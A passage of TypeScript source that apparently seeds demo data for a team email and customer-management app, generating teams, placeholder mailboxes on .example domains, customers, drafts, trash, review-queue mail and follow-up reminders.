  // Cuts the drafts into three runs in the order failed, plain, waiting: 15 drafts give five of
  // each. A plan with a single draft gives one failed send and nothing else.
  const states = Array.from({ length: plan.drafts }, (_, i) => (['-1', '2', '5'] as const)[Math.floor((i * 3) / plan.drafts)])
  // 5 when there are 15 drafts, -1 when no plain draft exists.
  const firstDraft = states.indexOf('2')
  states.forEach((groupId, i) => {
    t -= d.int(1, 20) * HOUR
    const m = base('draft', t, d.pick(mailboxes))
    const c = d.pick(contacts)
    const v = { ...vars(), product: c.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN) }
    const subject = fill(d.pick(DRAFT_SUBJECTS), v)
    Object.assign(m, { groupId, to: [{ name: c.name, email: c.email }], subject, content: body('letter', c.lang, subject, v, c.name, user.userName, d), isRead: 1 })
    // On the full hour between 08:00 and 18:00, one to six days from today, so never in the past
    // when the seed is laid.
    if (groupId === '5') m.sendTime = startOfDay(now) + d.int(1, 6) * DAY + d.int(8, 18) * HOUR
    // Tomorrow at 09:00. With `firstDraft` at -1 no index matches.
    if (i === firstDraft) m.sendTime = startOfDay(now) + DAY + 9 * HOUR
    // The check on `groupId` is needed: with no plain draft `firstDraft + 1` is 0, and the failed
    // send there would get a time.
    if (i === firstDraft + 1 && groupId === '2') m.sendTime = now - 3 * DAY
    if (d.chance(0.25)) m.attachments = someAttachments()
    s.mails.push(m)
  })

  // Trash: mostly received mail, some sent.
  t = now - 2 * HOUR
  for (let i = 0; i < plan.trash; i++) {
    t -= d.int(4, 50) * HOUR
    // Rows 3, 7, 11 and so on come from the sent box: 5 of 22.
    const fromSent = i % 4 === 3
    const mailbox = d.pick(mailboxes)
    const m = base('trash', t, mailbox)
    const v = vars()
    if (fromSent) {
      const c = d.pick(contacts)
      v.product = c.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN)
      const subject = fill(d.pick(c.lang === 'zh' ? SENT_SUBJECTS_ZH : SENT_SUBJECTS_EN), v)
      // `trashFrom` has to be set for every mail in the trash, because the box alone no longer
      // tells where it was. The sender stays the mailbox, as `base` filled it.
      Object.assign(m, { trashFrom: 'sent', to: [{ name: c.name, email: c.email }], subject, content: body('letter', c.lang, subject, v, c.name, user.userName, d) })
    } else {
      const st = d.pick(STRANGERS)
      v.product = st.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN)
      const subject = fill(d.pick(st.subjects), v)
      // Deleted received mail comes from strangers only, so no customer's mail is in the seeded
      // trash.
      Object.assign(m, { trashFrom: 'inbox', from: st.email, fromName: st.name, to: [{ name: mailbox.username, email: mailbox.username }], subject, content: body(st.kind, st.lang, subject, v, user.userName, st.name, d) })
      m.isRead = d.chance(0.3) ? 0 : 1
      m.flag = d.chance(0.3) ? 1 : 0
    }
    s.mails.push(m)
  }

  // Mail submitted for review: waits for an administrator of the team.
  t = now - d.int(15, 60) * MINUTE
  // A count of 0, as for the admin, makes no rows, but the start time above is still drawn.
  for (let i = 0; i < plan.audit; i++) {
    t -= d.int(1, 12) * HOUR
    const m = base('audit', t, d.pick(mailboxes))
    const c = d.pick(contacts)
    const v = { ...vars(), product: c.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN) }
    const subject = fill(d.pick(c.lang === 'zh' ? SENT_SUBJECTS_ZH : SENT_SUBJECTS_EN), v)
    // Always a quotation, so a reviewer has a table of prices to look at. The sender stays the
    // member who submitted it.
    Object.assign(m, { to: [{ name: c.name, email: c.email }], subject, content: body('quote', c.lang, subject, v, c.name, user.userName, d) })
    if (d.chance(0.3)) m.attachments = someAttachments()
    s.mails.push(m)
  }

  // Follow-up reminders on received and sent mail, due from three days ago to three weeks ahead.
  const followable = d.sample([...received.slice(0, 30), ...sent], plan.follows)
  // Both ends count: -3 is midnight three days ago, 0 is today, 21 is three weeks ahead.
  for (const m of followable) s.follows.push({ id: newId(), teamId: team, userId: user.id, mailId: m.id, followTime: startOfDay(now) + d.int(-3, 21) * DAY })
}

/**
 * How much mail one member gets in one team. `inbox` counts only the mail that stays unfiled; the
 * counts in `folders` are added to it.
 */
interface MailPlan {
  inbox: number
  sent: number
  drafts: number
  trash: number
  audit: number
  follows: number
  folders: { name: string; count: number }[]
}

/**
 * The amounts the three members of team A share; review mail and folders are given separately
 * because they differ for each.
 */
const FULL: Omit<MailPlan, 'audit' | 'folders'> = { inbox: 35, sent: 25, drafts: 15, trash: 22, follows: 22 }

/** The seed: three teams for the demo users, and the mail of team A (and a little of team C). */
export function seedMail(users: SeedUser[], now = Math.floor(Date.now() / MINUTE) * MINUTE): MailState {
  // One counter for all members, shared by mail, attachments, folders and reminders, so an id is
  // unique across these tables. The customers' and teams' fixed ids lie far below it, and `nextId`
  // is set well above at 90001.
  let next = 10001
  const newId = () => String(next++)
  const s: MailState = {
    teams: [
      { id: TEAM_A, name: 'Acme 外贸一部', createTime: formatTime(now - 400 * DAY), createBy: ADMIN },
      { id: TEAM_B, name: '新品开发组', createTime: formatTime(now - 120 * DAY), createBy: ADMIN },
      { id: TEAM_C, name: 'Northwind Export', createTime: formatTime(now - 30 * DAY), createBy: ADMIN },
    ],
    members: [
      { id: '301', teamId: TEAM_A, userId: ADMIN, memberType: 3, joinDate: formatTime(now - 400 * DAY) },
      { id: '302', teamId: TEAM_A, userId: CHEN, memberType: 2, joinDate: formatTime(now - 380 * DAY) },
      { id: '303', teamId: TEAM_A, userId: LILY, memberType: 1, joinDate: formatTime(now - 200 * DAY) },
      { id: '311', teamId: TEAM_B, userId: ADMIN, memberType: 3, joinDate: formatTime(now - 120 * DAY) },
      { id: '312', teamId: TEAM_B, userId: CHEN, memberType: 1, joinDate: formatTime(now - 100 * DAY) },
      { id: '313', teamId: TEAM_B, userId: LILY, memberType: 1, joinDate: formatTime(now - 90 * DAY) },
      { id: '321', teamId: TEAM_C, userId: ADMIN, memberType: 3, joinDate: formatTime(now - 30 * DAY) },
    ],
    mailboxes: [
      mailbox('201', TEAM_A, 'sales@acme-trading.example', 'Sales', now - 390 * DAY),
      mailbox('202', TEAM_A, 'export@acme-trading.example', 'Export desk', now - 300 * DAY),
      mailbox('221', TEAM_C, 'info@northwind-export.example', '', now - 30 * DAY),
    ],
    defaultMailbox: new Map([
      [TEAM_A, '201'],
      [TEAM_C, '221'],
    ]),
    folders: [],
    levels: [
      { id: '801', teamId: TEAM_A, customerLevel: '1', customerType: 'A级 重点客户', alertDay: 7, createTime: formatTime(now - 390 * DAY) },
      { id: '802', teamId: TEAM_A, customerLevel: '2', customerType: 'B级 潜力客户', alertDay: 15, createTime: formatTime(now - 390 * DAY) },
      { id: '803', teamId: TEAM_A, customerLevel: '3', customerType: 'C级 普通客户', alertDay: 30, createTime: formatTime(now - 390 * DAY) },
      { id: '811', teamId: TEAM_B, customerLevel: '1', customerType: 'Key account', alertDay: 10, createTime: formatTime(now - 120 * DAY) },
      { id: '812', teamId: TEAM_B, customerLevel: '2', customerType: 'Prospect', alertDay: 30, createTime: formatTime(now - 120 * DAY) },
      { id: '821', teamId: TEAM_C, customerLevel: '1', customerType: 'Standard', alertDay: 14, createTime: formatTime(now - 30 * DAY) },
    ],
    customers: CUSTOMERS.map((c, i) => ({
      id: c.id,
      teamId: c.teamId,
      customerCode: `CUS-${String(i + 1).padStart(4, '0')}`,
      customerName: c.name,
      zoneCode: c.zone,
      country: country(c.zone),
      levelId: c.level,
      type: c.type,
      managerIds: c.managers,
      followDue: c.followDue ?? false,
      claimPending: c.claimPending ?? false,
      createTime: formatTime(now - (200 - i * 10) * DAY),
    })),
    contacts: CUSTOMERS.flatMap((c, i) => c.contacts.map(([name, email], k) => ({ id: String(701 + i * 5 + k), customerId: c.id, name, email }))),
    mails: [],
    follows: [],
    blocked: [],
    seats: new Map([
      [CHEN, 3],
      [ADMIN, 5],
      [LILY, 0],
    ]),
    nextId: 90001,
  }
  // A user missing from `users` still gets mail, with the id as the name, such as "1001".
  const byId = (id: number) => users.find((u) => u.id === id) ?? { id, userName: String(id) }
  // Teams, mailboxes, customers and contacts must be in `s` before this, as the mail is built from
  // them. The order of the four calls sets the ids: more mail for Chen shifts the ids of Lily and
  // the admin but not the content of their mail, which comes from their own sequences.
  seedMemberMail(s, TEAM_A, byId(CHEN), { ...FULL, audit: 7, folders: [{ name: '重要客户', count: 22 }, { name: '样品跟进', count: 3 }, { name: 'Invoices', count: 0 }] }, now, newId)
  seedMemberMail(s, TEAM_A, byId(LILY), { ...FULL, audit: 14, folders: [{ name: '展会线索', count: 8 }, { name: 'Pending quotes', count: 4 }] }, now, newId)
  seedMemberMail(s, TEAM_A, byId(ADMIN), { ...FULL, audit: 0, folders: [{ name: '合同归档', count: 5 }, { name: 'VIP', count: 4 }] }, now, newId)
  // A small set: of 8 received mails the last three are 385 to 387 days old, and the one draft is
  // a failed send.
  seedMemberMail(s, TEAM_C, byId(ADMIN), { inbox: 8, sent: 2, drafts: 1, trash: 0, audit: 0, follows: 1, folders: [] }, now, newId)
  // Must stay after the mail, or the contact picks above would change. Ids leave room for ten per
  // customer, against five for the first contacts: 采购部, third in the list at index 1, gets 7001 +
  // 10 + 2 = 7013.
  s.contacts.push(...CUSTOMERS.flatMap((c, i) => (c.more ?? []).map(([name, email], k) => ({ id: String(7001 + i * 10 + k), customerId: c.id, name, email }))))
  return s
}

function mailbox(id: string, teamId: string, username: string, remark: string, at: number): MailboxRow {
  // The address must contain an `@`: the servers' names are made from what follows it, such as
  // `imap.acme-trading.example`.
  const domain = username.split('@')[1]
  // 993 and 465 are the usual ports for IMAP and SMTP with TLS from the first byte, which is why
  // both SSL fields are 1. The account is the full address.
  return {
    id,
    teamId,
    username,
    // A stand-in authorization code: the app must not keep it in saved state.
    password: `demo-auth-${id}`,
    account: username,
    mailType: 'other',
    acceptHost: `imap.${domain}`,
    acceptPort: 993,
    acceptProtocol: 'imap',
    acceptSsl: 1,
    sendHost: `smtp.${domain}`,
    sendPort: 465,
    sendProtocol: 'smtp',
    sendSsl: 1,
    remark,
    createTime: formatTime(at),
  }
}
